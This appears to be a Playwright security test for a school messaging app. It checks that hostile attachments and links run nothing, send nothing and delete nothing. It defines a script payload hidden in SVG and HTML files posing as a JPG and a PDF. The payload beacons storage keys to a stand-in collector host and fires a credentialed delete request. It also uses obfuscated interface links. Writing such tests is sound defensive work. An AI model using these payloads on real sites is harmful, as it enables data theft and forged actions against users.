// Files and links of a school server never run with the app's session: hostile uploads (an SVG and
// an HTML page under picture and document names, served as what they are, as a careless school
// server would) and links to the school's interface in server text. Real PDFs and pictures open.
import { expect, test } from './fixtures';
import type { BrowserContext, Page, Request } from '@playwright/test';
import { ANNOUNCEMENT_FIXTURES as A, announcementsOf } from '../devserver/data/announcements';
import { CALENDAR_FIXTURES as C, calendarOf } from '../devserver/data/calendar';
import { logIn } from './steps';
import type { Account } from './steps';

const PRINCIPAL: Account = { typed: 'demo', label: 'Lumora Demo Primary', name: 'principal', password: 'principal123' };
const COLLECTOR = 'http://collector.invalid';
const DELETE_MENU = `/cos/o.x?c=/vb7n_main/announce&func=del_item&id=${A.menu}`;

// What each hostile file tries once it runs: mark the app's storage, send a beacon with the
// storage's keys, and delete an announcement with the session.
const PAYLOAD = `
  try { localStorage.setItem('planted', '1'); } catch (e) {}
  try { top.localStorage.setItem('planted', '1'); } catch (e) {}
  var keys = ''; try { keys = Object.keys(top.localStorage).join(','); } catch (e) {}
  fetch('${COLLECTOR}/beacon?keys=' + encodeURIComponent(keys), { mode: 'no-cors' }).catch(function () {});
  fetch('${DELETE_MENU}&output=json', { credentials: 'include' }).catch(function () {});`;
const SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${PAYLOAD}</script></svg>`;
const HTML = `<!DOCTYPE html><html><body><p>Terms</p><script>${PAYLOAD}</script></body></html>`;

const HOSTILE: Record<string, { type: string; body: string }> = {
  '/vb7n_main/file/announce/poster.jpg': { type: 'image/svg+xml', body: SVG },
  '/vb7n_main/file/announce/terms.pdf': { type: 'text/html', body: HTML },
  '/vb7n_main/file/announce/flyer.svg': { type: 'image/svg+xml', body: SVG },
  '/vb7n_main/file/calendar/poster.jpg': { type: 'image/svg+xml', body: SVG },
};

interface Watch {
  beacons: string[];
  deletes: Request[];
}

/** Serves the hostile files as they are (no sandbox), and records beacons and delete calls. */
async function hostileSchool(context: BrowserContext): Promise<Watch> {
  const watch: Watch = { beacons: [], deletes: [] };
  await context.route(`${COLLECTOR}/**`, async (route) => {
    watch.beacons.push(route.request().url());
    await route.fulfill({ status: 204 });
  });
  await context.route(
    (url) => url.pathname in HOSTILE,
    async (route) => {
      const file = HOSTILE[new URL(route.request().url()).pathname]!;
      await route.fulfill({ status: 200, contentType: file.type, body: file.body });
    },
  );
  context.on('request', (request) => {
    if (/func=del_item/i.test(decodeURIComponent(request.url()))) watch.deletes.push(request);
  });
  return watch;
}

async function expectNothingRan(page: Page, watch: Watch, menuExists: () => boolean) {
  expect(watch.beacons).toEqual([]);
  expect(watch.deletes.map((r) => r.url())).toEqual([]);
  expect(await page.evaluate(() => localStorage.getItem('planted'))).toBeNull();
  expect(menuExists()).toBe(true);
}

const back = (page: Page) => page.getByRole('button', { name: 'Back', exact: true }).filter({ visible: true }).last().click();

test.beforeEach(async ({ resetData, server }) => {
  await resetData();
  const a = announcementsOf(server.data);
  const sports = a.items.find((item) => item._id === A.sports)!;
  sports.body =
    `<p>Lunch: <a href="/COS//o%2Ex?c=/vb7n_main/announce&func=del_item&id=${A.menu}">Read the menu</a></p>` +
    `<p><img src="/%63os/o.x?c=/vb7n_main/announce&func=del_item&id=${A.menu}" alt="menu picture"></p>`;
  sports.slots = ['/vb7n_main/file/announce/poster.jpg', '/vb7n_main/file/announce/terms.pdf', '/vb7n_main/file/announce/flyer.svg'];
  const event = calendarOf(server.data).events.find((e) => e._id === C.principalEvent)!;
  event.description =
    `<p><a href="${DELETE_MENU}">Read the menu</a></p>` + '<p><a href="/vb7n_main/file/calendar/poster.jpg">See the poster</a></p>';
});

test('hostile attachments and links run nothing, send nothing and delete nothing', async ({ page, context, server }) => {
  const watch = await hostileSchool(context);
  const menuExists = () => announcementsOf(server.data).items.some((item) => item._id === A.menu);
  await logIn(page, PRINCIPAL);

  // The announcement body: the interface link is its text and address, the interface image is gone.
  await page.getByTestId('heading-Announcements').click();
  await page.getByTestId('announcement-list').last().getByTestId(`announcement-${A.sports}`).click();
  const body = page.frameLocator('[data-testid="announcement-body-view-frame"]').last();
  await expect(body.getByText('Read the menu')).toBeVisible();
  await expect(body.locator('a')).toHaveCount(0);
  await expect(body.locator('body')).toContainText('func=del_item');
  await expect(body.locator('img[alt="menu picture"]')).not.toHaveAttribute('src', /o\.x/i);
  await body.getByText('Read the menu').click();

  // Every hostile attachment is saved as a download; none is framed or opened in a tab. The two
  // under picture and document names reach the web view, which judges them by their bytes.
  await page.getByTestId('view-attachments').last().click();
  for (const cell of ['file-cell-0', 'file-cell-1']) {
    const download = page.waitForEvent('download');
    await page.getByTestId(cell).last().click();
    await download;
    await expect(page.getByTestId('webview-note').last()).toHaveText('This file was saved as a download.');
    await expect(page.getByTestId('messaging-screen').last().locator('iframe')).toHaveCount(0);
    await page.getByTestId('webview-back').last().click();
    await expect(page.getByTestId('attachment-list').last()).toBeVisible();
  }
  // The one named as SVG goes to the downloader directly.
  const saved = page.waitForEvent('download');
  await page.getByTestId('file-cell-2').last().click();
  expect((await saved).suggestedFilename()).toBe('Attachment');
  expect(context.pages()).toHaveLength(1);
  await back(page);
  await back(page);
  await back(page);

  // The event: the interface link is plain text, the link to a school file opens it as a file.
  await page.getByTestId('tile-Calendar').click();
  await page.getByTestId('calendar-list').last().getByTestId(`event-${C.principalEvent}`).click();
  const content = page.frameLocator('[data-testid="calendar-content-view-frame"]').last();
  await content.getByText('Read the menu').click();
  await expect(content.getByRole('link', { name: 'Read the menu' })).toHaveCount(0);
  const download = page.waitForEvent('download');
  await content.getByRole('link', { name: 'See the poster' }).click();
  expect((await download).suggestedFilename()).toBe('poster.jpg');

  await back(page);
  await expect(page.getByTestId('calendar-list').last()).toBeVisible();

  expect(context.pages()).toHaveLength(1);
  await expectNothingRan(page, watch, menuExists);
  // A school server that is careful too: the same SVG sent as a portfolio attachment is refused.
  const refused = await page.request.post('/cos/o.x?c=/vb7n_main/folio&func=file_added&item__id=1&output=json', {
    multipart: { upfile: { name: 'art.jpg', mimeType: 'image/jpeg', buffer: Buffer.from(SVG) } },
  });
  expect(refused.status()).toBe(415);
});

test('a PDF attachment opens in a new tab and a picture attachment shows', async ({ page, context }) => {
  await logIn(page);
  await page.getByTestId('heading-Announcements').click();
  await page.getByTestId('announcement-list').last().getByTestId(`announcement-${A.welcome}`).click();
  await page.getByTestId('view-attachments').last().click();

  const tab = context.waitForEvent('page');
  await page.getByTestId('file-cell-0').last().click();
  const pdf = await tab;
  expect(pdf.url()).toMatch(/^blob:http:\/\/127\.0\.0\.1:\d+\//);
  await pdf.waitForLoadState();
  expect(await pdf.evaluate(() => document.contentType)).toBe('application/pdf');
  await expect(page.getByText('The PDF opened in a new tab.').last()).toBeVisible();
  await pdf.close();
  await page.getByTestId('webview-back').last().click();

  await page.getByTestId('file-cell-1').last().click();
  const picture = page.getByTestId('webview-picture').last();
  await expect(picture).toBeVisible();
  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
  await page.getByTestId('webview-back').last().click();
  await expect(page.getByTestId('attachment-list').last()).toBeVisible();
});
